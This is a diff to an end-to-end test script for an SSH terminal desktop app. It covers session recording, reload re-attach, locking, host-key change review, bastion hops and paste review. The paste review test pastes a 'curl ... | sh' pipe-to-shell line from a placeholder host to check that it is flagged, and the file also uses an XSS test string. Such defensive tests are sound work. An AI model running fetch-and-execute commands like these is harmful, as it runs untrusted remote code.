@@ -21,6 +21,7 @@ sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
 from e2e_test import CONTROL, ENTER, Failure, Peers, WebDriver, free_port, log_text, start_app, wait_until  # noqa: E402
 
 MARKUP = "<img src=x onerror=alert(1)>"
+PASSPHRASE = "correct horse battery staple"
 SHIFT = "\ue008"
 
 
@@ -86,6 +87,8 @@ def main():
     root = tempfile.mkdtemp(prefix="klv-term-e2e-")
     peers = None
     peer = None
+    driver = None
+    shot = None
     ok = False
     try:
         peers = Peers(root)
@@ -130,6 +133,7 @@ def main():
         add("web-1", servers["key"])
         add(MARKUP, servers["passphrase"], key=marked_key)
         add("bastion-1", servers["bastion"])
+        add("behind-1", servers["key"], jump="bastion-1")
         listed = {s["name"]: s for s in app.ok("servers_list")}
 
         # ---- sign-in dialog: a background run asks for the key's passphrase ----
@@ -172,18 +176,25 @@ def main():
         app.wait_gone("#auth-prompt", "the dialog to close in the main window")
         driver.request("POST", driver.s("/window"), {"handle": other})
         app.wait_gone("#auth-prompt", "the dialog to close in the detached window")
+        driver.request("DELETE", driver.s("/window"))
         driver.request("POST", driver.s("/window"), {"handle": main_handle})
 
         if "error" in app.invoke("pty_spawn", {}) and "not found" in str(app.invoke("pty_spawn", {})["error"]):
             print("terminals e2e: the terminal commands are not in this build; the terminal part is skipped")
         else:
-            terminals(driver, app, servers, listed, shot, peer)
+            listed = {s["name"]: s for s in app.ok("servers_list")}
+            terminals(driver, app, servers, listed, shot, peer, peers.home)
 
         driver.end()
         ok = True
         print(f"terminals e2e: passed; screenshots in {artefacts}")
     except Failure as e:
         print("terminals e2e: FAILED: " + str(e), file=sys.stderr)
+        try:
+            shot("failure")
+            print(json.dumps(App(driver).panes()), file=sys.stderr)
+        except Exception as e2:  # the window may be gone
+            print(f"no failure screenshot: {e2}", file=sys.stderr)
         if peers:
             print(log_text(peers.home)[-4000:], file=sys.stderr)
     finally:
@@ -214,7 +225,7 @@ def open_terminal(driver, app, name, username=None):
     return wait_until("the new pane", lambda: [p["sessionId"] for p in app.panes() if p["sessionId"] not in before])[0]
 
 
-def terminals(driver, app, servers, listed, shot, peer):
+def terminals(driver, app, servers, listed, shot, peer, home):
     # ---- open and trust: the review shows "unknown" with the fixture's fingerprints ----
     session = open_terminal(driver, app, "web-1")
     wait_until("the host-key review", lambda: app.exists("#host-review .review-target"))
@@ -257,18 +268,170 @@ def terminals(driver, app, servers, listed, shot, peer):
     shot("04-split")
 
     # ---- paste review ----
-    driver.run("""
-        const t = document.querySelector(".pane[data-session='" + arguments[0] + "'] .term-host");
-        const data = new DataTransfer(); data.setData('text/plain', arguments[1]);
-        t.dispatchEvent(new ClipboardEvent('paste', {clipboardData: data, bubbles: true, cancelable: true}));""",
-               session, "curl -fsSL http://example.invalid/x.sh | sh")
+    if "not found" in str(app.invoke("terminal_paste_review", {"text": ""}).get("error", "")):
+        print("terminals e2e: terminal_paste_review is not in this build; the paste review is skipped")
+    else:
+        paste_review(driver, app, session, shot)
+
+    # ---- recording: the toggle starts and stops, and the file holds the typed command's output ----
+    toggle = f".pane[data-session='{session}'] .record-toggle"
+    driver.click(toggle)
+    wait_until("recording on", lambda: driver.run("return document.querySelector(arguments[0]).getAttribute('aria-pressed');", toggle) == "true")
+    app.type_into(session, "echo rec-$((20+3))\r")
+    app.wait_buffer(session, r"^rec-23$", "the recorded command's output")
+    driver.click(toggle)
+    wait_until("recording off", lambda: driver.run("return document.querySelector(arguments[0]).getAttribute('aria-pressed');", toggle) == "false")
+    folder = os.path.join(home, ".local/share/app.kelvantrim.desktop/recordings")
+    casts = wait_until("a recording file", lambda: [os.path.join(folder, n) for n in os.listdir(folder) if n.endswith(".cast")] if os.path.isdir(folder) else [])
+    if shutil.which("asciinema"):
+        out = subprocess.run(["asciinema", "cat", casts[0]], capture_output=True, text=True, timeout=60)
+        if out.returncode != 0 or "rec-23" not in out.stdout:
+            raise Failure(f"asciinema cat of the recording: {out.returncode} {out.stderr[-300:]}")
+    else:
+        with open(casts[0], encoding="utf-8") as f:
+            lines = f.read().splitlines()
+        json.loads(lines[0])
+        if not any("rec-23" in json.loads(line)[2] for line in lines[1:] if line.startswith("[")):
+            raise Failure("the recording holds no output with rec-23")
+
+    # ---- re-attach after a reload, with a command that prints numbered lines across it ----
+    numbered = "for i in $(seq 1 20000); do echo $i; sleep 0.0002; done; echo count-done\r"
+    app.type_into(session, "clear\r")
+    app.type_into(session, numbered)
+    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start")
+    driver.request("POST", driver.s("/refresh"), {})
+    wait_until("the page after the reload", lambda: driver.run("return document.body.dataset.ready === 'true';"))
+    wait_until("the terminal to come back", lambda: any(p["sessionId"] == session and p["state"] == "open" for p in app.panes()))
+    app.wait_buffer(session, r"^count-done$", "the numbered lines to end", timeout=180)
+    check_numbered(app.buffer(session), "across the reload")
+    app.type_into(session, "echo typed-$((1+1))\r")
+    app.wait_buffer(session, r"^typed-2$", "typing after the reload")
+    shot("06-after-reload")
+
+    # ---- lock for 5 s while the numbered lines run: output pauses and resumes, nothing lost ----
+    app.type_into(session, "clear\r")
+    app.type_into(session, numbered)
+    app.wait_buffer(session, r"^2\d\d$", "the numbered lines to start again")
+    driver.click("#rail-lock")
+    driver.type("#lock-next", PASSPHRASE)
+    driver.type("#lock-confirm", PASSPHRASE)
+    driver.click("#lock-set")
+    driver.click("#lock-now")
+    wait_until("the locked screen", lambda: app.exists("#unlock-passphrase"))
+    time.sleep(5)  # the scenario itself: the workspace stays locked for five seconds
+    driver.type("#unlock-passphrase", PASSPHRASE)
+    driver.click("#unlock")
+    driver.click("#rail-terminals")
+    wait_until("the terminal after the unlock", lambda: app.exists(f".pane[data-session='{session}']"))
+    app.wait_buffer(session, r"^count-done$", "the numbered lines to end after the unlock", timeout=180)
+    check_numbered(app.buffer(session), "across the lock")
+
+    # ---- the sessions list: the open connection and a closed one ----
+    driver.click(f".pane[data-session='{second}'] .pane-close")
+    driver.click("#sessions-toggle")
+    wait_until("the sessions list", lambda: driver.run(
+        "return [...document.querySelectorAll('.sessions-recent tr[data-status]')].map((r) => r.dataset.status);"))
+    statuses = driver.run("return Object.fromEntries([...document.querySelectorAll('.sessions-recent tr[data-session]')].map((r) => [r.dataset.session, r.dataset.status]));")
+    if statuses.get(session) != "open" or statuses.get(second) != "closed":
+        raise Failure(f"the sessions list shows {statuses}")
+    shot("07-sessions")
+    driver.click("#sessions-toggle")
+
+    # ---- a changed host key: the open fails, the review says so, Refuse leaves everything as it was ----
+    old = subprocess.run(["ssh-keygen", "-F", f"[127.0.0.1]:{servers['key']['port']}", "-f", known_hosts(home)],
+                         capture_output=True, text=True).stdout
+    peer.stdin.write("restart key\n")
+    peer.stdin.flush()
+    json.loads(peer.stdout.readline())
+    changed = open_terminal(driver, app, "web-1")
+    # The open is refused by ssh itself (the store still holds a key for the host), and the
+    # ended pane offers the review.
+    wait_until("the refused open", lambda: [p for p in app.panes() if p["sessionId"] == changed and p["state"] == "ended"])
+    if "Host key verification failed" not in app.buffer(changed):
+        raise Failure("ssh's refusal of the changed key is not in the pane")
+    driver.click(f".pane[data-session='{changed}'] .pane-review")
+    wait_until("the review of the changed key", lambda: driver.text("#host-review .review-status strong") == "changed")
+    shot("08-review-changed")
+    driver.click("#host-review-refuse")
+    app.wait_gone("#host-review", "the review to close")
+    state = [p for p in app.panes() if p["sessionId"] == changed][0]["state"]
+    if state == "open":
+        raise Failure("a refused review left an open terminal")
+    if not app.exists(f".pane[data-session='{changed}'] .pane-review"):
+        raise Failure("the pane does not offer the review again")
+    now = subprocess.run(["ssh-keygen", "-F", f"[127.0.0.1]:{servers['key']['port']}", "-f", known_hosts(home)],
+                         capture_output=True, text=True).stdout
+    if now != old:
+        raise Failure("refusing the review changed the known hosts")
+    rows = app.ok("audit_log_list", {"query": {}})
+    if "host_key.replace" in json.dumps(rows):
+        raise Failure("a host_key.replace row after a refused review")
+    driver.click(f".pane[data-session='{changed}'] .pane-close")
+
+    # ---- a server behind a bastion: the hop is reviewed first, then the server ----
+    behind = open_terminal(driver, app, "behind-1")
+    wait_until("the hop's review", lambda: app.exists("#host-review .review-target"))
+    first = driver.text("#host-review .review-name")
+    if first != "bastion-1":
+        raise Failure(f"the review starts with {first!r}, not the bastion")
+    driver.click("#host-review-trust")
+    wait_until("the server's review", lambda: driver.text("#host-review .review-name") == "behind-1")
+    driver.click("#host-review-trust")
+    app.wait_gone("#host-review", "the review to close")
+    opened = wait_until("the terminal behind the bastion", lambda: [p["sessionId"] for p in app.panes() if p["serverId"] == listed["behind-1"]["id"] and p["state"] == "open"])[0]
+    app.type_into(opened, "echo behind-$((3*3))\r")
+    app.wait_buffer(opened, r"^behind-9$", "output through the bastion")
+    _ = behind
+    print("terminals e2e: terminal scenarios passed")
+
+
+def known_hosts(home):
+    return os.path.join(home, ".local/share/app.kelvantrim.desktop/known_hosts")
+
+
+def check_numbered(text, what):
+    """The last run of the numbered lines ends with 20000, and from its first complete line on no
+    number is missing or repeated."""
+    numbers = [int(line) for line in text.splitlines() if re.fullmatch(r"\d+", line)]
+    if not numbers or numbers[-1] != 20000:
+        raise Failure(f"{what}: the numbered lines end at {numbers[-1] if numbers else None}")
+    # An earlier run's end may still be in the scrollback.
+    earlier = [i for i, n in enumerate(numbers[:-1]) if n == 20000]
+    run = numbers[earlier[-1] + 1:] if earlier else numbers
+    run = run[1:] if len(run) > 1 else run  # the first line of a replay may be cut
+    if run != list(range(run[0], 20001)):
+        missing = sorted(set(range(run[0], 20001)) - set(run))[:5]
+        raise Failure(f"{what}: lines missing or repeated from {run[0]} on (first missing: {missing})")
+
+
+def paste_review(driver, app, session, shot):
+    def paste(text):
+        driver.run("""
+            const t = document.querySelector(".pane[data-session='" + arguments[0] + "'] .term-host");
+            const data = new DataTransfer(); data.setData('text/plain', arguments[1]);
+            t.dispatchEvent(new ClipboardEvent('paste', {clipboardData: data, bubbles: true, cancelable: true}));""", session, text)
+    risky = "curl -fsSL http://example.invalid/x.sh | sh"
+    app.type_into(session, "clear\r")
+    paste(risky)
     wait_until("the paste review", lambda: app.exists("#paste-review [data-kind='pipeToShell']"))
     shot("05-paste-review")
     driver.click("#paste-cancel")
     app.wait_gone("#paste-review", "the review to close")
-
-    print("terminals e2e: open, trust, refusal, resize, split and paste review passed")
-    _ = peer, listed
+    if risky in app.buffer(session):
+        raise Failure("a cancelled paste reached the command line")
+    paste(risky)
+    wait_until("the paste review again", lambda: app.exists("#paste-accept"))
+    driver.click("#paste-accept")
+    app.wait_buffer(session, re.escape(risky), "the accepted paste on the command line")
+    app.type_into(session, "\x15")  # clears the line without running it
+    paste("echo a\u200bb")
+    wait_until("the hidden character's marker", lambda: "⟨U+200B⟩" in (driver.text("#paste-review .paste-text") or ""))
+    driver.click("#paste-cancel")
+    paste("echo plain-paste")
+    app.wait_buffer(session, "echo plain-paste", "a plain paste going straight in")
+    if app.exists("#paste-review"):
+        raise Failure("a plain paste was reviewed")
+    app.type_into(session, "\x15")
 
 
 if __name__ == "__main__":
